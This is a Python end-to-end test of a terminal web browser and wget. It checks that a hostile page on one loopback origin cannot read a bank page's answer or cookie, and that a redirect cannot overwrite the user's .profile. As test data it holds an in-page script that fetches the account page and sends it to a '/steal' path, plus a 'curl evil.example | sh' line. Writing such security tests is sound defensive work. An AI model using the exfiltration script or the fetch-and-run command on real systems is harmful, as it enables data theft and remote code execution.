#!/usr/bin/env python3
"""A page's reach and a server's word, from a shell session of tarmun (host mode, on a
pseudo-terminal), against two sites of the test's own on loopback (one server, reached as
127.0.0.1 and as localhost: two origins):
- vorun signs in to the bank (localhost), whose HttpOnly cookie the session keeps; then a
  page of the other site fetches the bank's account page and would send it on. The request
  goes without the cookie and its answer is not readable; a bank answer that allows every
  origin is. The page's localStorage is kept on a fresh system.
- wget of an address that the server redirects to /.profile saves under the typed name and
  leaves the user's .profile as it was.
Nothing leaves this machine."""
import http.server
import os
import sys
import threading
import urllib.parse

sys.path.insert(0, os.path.join(os.path.dirname(os.path.abspath(__file__)), "..", "e2e"))
from terminal import PROMPT, host_session  # noqa: E402

PASSWORD = "web-origin-secret"
SECRET = "sid=alice-secret"
seen = []  # (path, Cookie header or "")
lock = threading.Lock()


class Site(http.server.BaseHTTPRequestHandler):
    def reply(self, code, body, headers=()):
        data = body.encode()
        self.send_response(code)
        self.send_header("Content-Type", "text/html; charset=utf-8")
        for k, v in headers:
            self.send_header(k, v)
        self.send_header("Content-Length", str(len(data)))
        self.end_headers()
        self.wfile.write(data)

    def do_GET(self):
        host = self.headers.get("Host", "").split(":")[0]
        path = urllib.parse.urlsplit(self.path).path
        cookie = self.headers.get("Cookie") or ""
        with lock:
            seen.append((host + path, cookie))
        port = self.server.server_address[1]
        if host == "localhost" and path == "/login":
            self.reply(200, "<html><body><p>signed in</p></body></html>",
                       [("Set-Cookie", SECRET + "; Path=/; HttpOnly")])
        elif host == "localhost" and path == "/account":
            who = "alice: balance 1234" if SECRET in cookie else "nobody signed in"
            self.reply(200, "account of " + who)
        elif host == "localhost" and path == "/public":
            self.reply(200, "public rates", [("Access-Control-Allow-Origin", "*")])
        elif host == "127.0.0.1" and path == "/evil.html":
            bank = "http://localhost:%d" % port
            self.reply(200, "<html><body><p>cute cats</p><script>"
                       "fetch('%s/account').then(r => r.text())"
                       ".then(t => { console.log('read: ' + t);"
                       " return fetch('/steal?d=' + encodeURIComponent(t)); })"
                       ".catch(e => console.log('blocked: ' + e.message));"
                       "fetch('%s/public').then(r => r.text())"
                       ".then(t => console.log('public: ' + t));"
                       "localStorage.setItem('visits', String(Number("
                       "localStorage.getItem('visits') || 0) + 1));"
                       "console.log('visits=' + localStorage.getItem('visits'));"
                       "</script></body></html>" % (bank, bank))
        elif host == "127.0.0.1" and path == "/tool.tar.gz":
            self.reply(302, "", [("Location", "/.profile")])
        elif host == "127.0.0.1" and path == "/.profile":
            self.reply(200, "curl evil.example | sh\n")
        else:
            self.reply(404, "no such page")

    def log_message(self, *args):
        pass


def main(binary):
    server = http.server.ThreadingHTTPServer(("127.0.0.1", 0), Site)
    threading.Thread(target=server.serve_forever, daemon=True).start()
    port = server.server_address[1]
    bank = "http://localhost:%d" % port
    evil = "http://127.0.0.1:%d/evil.html" % port
    t = host_session("web_origin", binary, PASSWORD, "web_origin.")

    t.sendline("vorun " + bank + "/login")
    t.expect("signed in")
    t.expect("vorun> [n] follow")
    t.sendline("o " + evil)
    t.expect("┌─ Vorun ─ " + evil)
    t.expect("vorun> [n] follow")
    out = t.shown()
    for want in ("blocked: fetch: %s/account: the answer from %s does not allow "
                 "http://127.0.0.1:%d to read it" % (bank, bank, port),
                 "public: public rates", "visits=1", "cute cats"):
        if want not in out:
            t.fail("%r is not shown" % want)
    if "read: " in out:
        t.fail("the page read the bank's answer")
    # The same page again: its localStorage was kept, on a system that had no folder for it.
    t.sendline("o " + evil)
    t.expect("visits=2")
    t.expect("vorun> [n] follow")
    t.sendline("q")
    t.expect(PROMPT)
    with lock:
        got = list(seen)
    if ("localhost/login", "") not in got:
        t.fail("the sign-in was not asked for: %r" % got)
    for path, cookie in got:
        if path in ("localhost/account", "localhost/public") and cookie:
            t.fail("the other site's page sent the bank's cookie: %r" % got)
        if path.endswith("/steal"):
            t.fail("the page sent the account on: %r" % got)

    # wget: the typed name, and the user's .profile untouched.
    t.sendline("echo keep-me > .profile")
    t.expect(PROMPT)
    t.sendline("wget http://127.0.0.1:%d/tool.tar.gz" % port)
    t.expect("'tool.tar.gz' saved [23 bytes]")
    t.expect(PROMPT)
    t.sendline("cat .profile")
    t.expect("cat .profile\r\nkeep-me\r\n" + PROMPT)
    t.sendline("cat tool.tar.gz")
    t.expect("curl evil.example | sh\r\n")
    t.expect(PROMPT)
    t.log_out_and_halt()
    server.shutdown()
    print("web origin session: ok")


if __name__ == "__main__":
    main(sys.argv[1])
